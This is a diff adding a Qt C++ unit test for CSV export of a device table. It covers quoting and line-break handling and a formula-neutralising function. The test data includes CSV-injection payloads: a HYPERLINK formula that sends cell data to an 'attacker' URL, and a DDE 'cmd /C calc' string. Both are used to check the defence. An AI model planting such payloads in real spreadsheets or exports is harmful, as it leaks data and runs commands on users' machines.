@@ -1,0 +1,143 @@
+#include "devicetable.h"
+#include "tableexport.h"
+
+#include <QTest>
+
+using namespace Qt::StringLiterals;
+
+class TableExportTest : public QObject
+{
+    Q_OBJECT
+
+private slots:
+    void commaSeparated_data();
+    void commaSeparated();
+    void formulaSafe_data();
+    void formulaSafe();
+    void exportedCell_data();
+    void exportedCell();
+    void filledRowsCsv();
+};
+
+void TableExportTest::commaSeparated_data()
+{
+    QTest::addColumn<QList<QStringList>>("records");
+    QTest::addColumn<QString>("text");
+
+    QTest::newRow("no records") << QList<QStringList> {} << QString();
+    QTest::newRow("plain fields, a CR LF after every record")
+        << QList<QStringList> {{u"#"_s, u"IP Address"_s}, {u"1"_s, u"10.88.0.2"_s}}
+        << u"#,IP Address\r\n1,10.88.0.2\r\n"_s;
+    QTest::newRow("empty fields and blanks stand as they are")
+        << QList<QStringList> {{u""_s, u" spaced "_s, u""_s}} << u", spaced ,\r\n"_s;
+    QTest::newRow("a comma") << QList<QStringList> {{u"rack 2, left"_s, u"x"_s}}
+                             << u"\"rack 2, left\",x\r\n"_s;
+    QTest::newRow("double quotes doubled")
+        << QList<QStringList> {{u"say \"hi\""_s, u"\""_s}} << u"\"say \"\"hi\"\"\",\"\"\"\"\r\n"_s;
+    QTest::newRow("line breaks kept inside quotes")
+        << QList<QStringList> {{u"one\ntwo"_s, u"three\rfour"_s, u"five\r\nsix"_s}}
+        << u"\"one\ntwo\",\"three\rfour\",\"five\r\nsix\"\r\n"_s;
+    QTest::newRow("a tab and other text need no quotes")
+        << QList<QStringList> {{u"a\tb"_s, u"前台打印机 café…"_s, u"semi;colon"_s}}
+        << u"a\tb,前台打印机 café…,semi;colon\r\n"_s;
+}
+
+void TableExportTest::commaSeparated()
+{
+    QFETCH(QList<QStringList>, records);
+    QFETCH(QString, text);
+
+    QCOMPARE(CommaSeparatedText(records), text);
+}
+
+void TableExportTest::formulaSafe_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QString>("safe");
+
+    QTest::newRow("=") << u"=HYPERLINK(\"http://attacker/?d=\"&B3&C3,\"Manual\")"_s
+                       << u"'=HYPERLINK(\"http://attacker/?d=\"&B3&C3,\"Manual\")"_s;
+    QTest::newRow("+") << u"+1+1"_s << u"'+1+1"_s;
+    QTest::newRow("-") << u"-2+3"_s << u"'-2+3"_s;
+    QTest::newRow("@") << u"@SUM(1+1)*cmd|' /C calc'!A0"_s << u"'@SUM(1+1)*cmd|' /C calc'!A0"_s;
+    QTest::newRow("tab") << u"\t=1"_s << u"'\t=1"_s;
+    QTest::newRow("carriage return") << u"\r=1"_s << u"'\r=1"_s;
+    QTest::newRow("only further in") << u"a=1+2-3@4\t\r"_s << u"a=1+2-3@4\t\r"_s;
+    QTest::newRow("a blank before") << u" =1"_s << u" =1"_s;
+    QTest::newRow("an apostrophe already") << u"'=1"_s << u"'=1"_s;
+    QTest::newRow("a line feed") << u"\n=1"_s << u"\n=1"_s;
+    QTest::newRow("empty") << QString() << QString();
+}
+
+void TableExportTest::formulaSafe()
+{
+    QFETCH(QString, text);
+    QFETCH(QString, safe);
+
+    QCOMPARE(FormulaSafe(text), safe);
+}
+
+void TableExportTest::exportedCell_data()
+{
+    QTest::addColumn<QString>("cellText");
+    QTest::addColumn<QString>("csvText"); // ExportedCellText
+    QTest::addColumn<QString>("line"); // ExportedCellLine
+
+    QTest::newRow("plain") << u"Front desk"_s << u"Front desk"_s << u"Front desk"_s;
+    QTest::newRow("the line feed before the next key")
+        << u"345678900000\n"_s << u"345678900000"_s << u"345678900000"_s;
+    QTest::newRow("CR LF and blanks before it") << u"1.2.3 \r\n"_s << u"1.2.3 "_s << u"1.2.3 "_s;
+    QTest::newRow("line breaks at both ends") << u"\r\n\nvalue\n\r"_s << u"value"_s << u"value"_s;
+    QTest::newRow("a line break inside stays, on one line a blank")
+        << u"first line\r\nsecond\n"_s << u"first line\r\nsecond"_s << u"first line second"_s;
+    QTest::newRow("only line breaks") << u"\n\r\n"_s << QString() << QString();
+    QTest::newRow("a formula after the framing line break")
+        << u"\n=1+1\n"_s << u"'=1+1"_s << u"'=1+1"_s;
+    QTest::newRow("a formula behind a carriage return")
+        << u"\r@SUM(A1)"_s << u"'@SUM(A1)"_s << u"'@SUM(A1)"_s;
+    QTest::newRow("a tab in front: the apostrophe stays on one line too")
+        << u"\t-1"_s << u"'\t-1"_s << u"' -1"_s;
+    QTest::newRow("a formula only on the second line")
+        << u"note\n=1"_s << u"note\n=1"_s << u"note =1"_s;
+    QTest::newRow("a cut value keeps its ellipsis")
+        << QString(1024, u'-') + u"…"_s << u"'"_s + QString(1024, u'-') + u"…"_s
+        << u"'"_s + QString(1024, u'-') + u"…"_s;
+}
+
+void TableExportTest::exportedCell()
+{
+    QFETCH(QString, cellText);
+    QFETCH(QString, csvText);
+    QFETCH(QString, line);
+
+    QCOMPARE(ExportedCellText(cellText), csvText);
+    QCOMPARE(ExportedCellLine(cellText), line);
+}
+
+void TableExportTest::filledRowsCsv()
+{
+    DeviceTable table;
+    QCOMPARE(FilledRowsCsv(table), QByteArray(",,,,,\r\n"));
+    table.SetHeader();
+    table.PlaceDevice(
+        {u"00:1A:2B:3C:4D:5E\n"_s, u"1.2.3\n"_s, u"123456789012"_s, u"=HYPERLINK(\"http://x/\")"_s},
+        u"10.88.0.2"_s);
+    table.PlaceDevice({u"mac-b"_s, u"2.0"_s, u"B2"_s, u"two\nlines, \"quoted\""_s}, u"10.88.0.3"_s);
+    table.EmptyForRescan();
+    table.PlaceDevice({u"mac-c\r\n"_s, u"-1"_s, u""_s, u"after the rescan\n"_s}, u"10.88.0.4"_s);
+
+    // The header without its blanks, then the filled rows only.
+    QCOMPARE(FilledRowsCsv(table),
+             u"#,IP Address,Serial Number,MAC Address,SW Version,Description\r\n"
+             "1,10.88.0.4,,mac-c,'-1,after the rescan\r\n"_s.toUtf8());
+    table.PlaceDevice(
+        {u"00:1A:2B:3C:4D:5E\n"_s, u"1.2.3\n"_s, u"123456789012"_s, u"=HYPERLINK(\"http://x/\")"_s},
+        u"10.88.0.2"_s);
+    table.PlaceDevice({u"mac-b"_s, u"2.0"_s, u"B2"_s, u"two\nlines, \"quoted\""_s}, u"10.88.0.3"_s);
+    QVERIFY(FilledRowsCsv(table).endsWith(
+        u"2,10.88.0.2,1234-5678-9012,00:1A:2B:3C:4D:5E,1.2.3,\"'=HYPERLINK(\"\"http://x/\"\")\"\r\n"
+        "3,10.88.0.3,B2,mac-b,2.0,\"two\nlines, \"\"quoted\"\"\"\r\n"_s.toUtf8()));
+}
+
+QTEST_MAIN(TableExportTest)
+#include "tst_tableexport.moc"
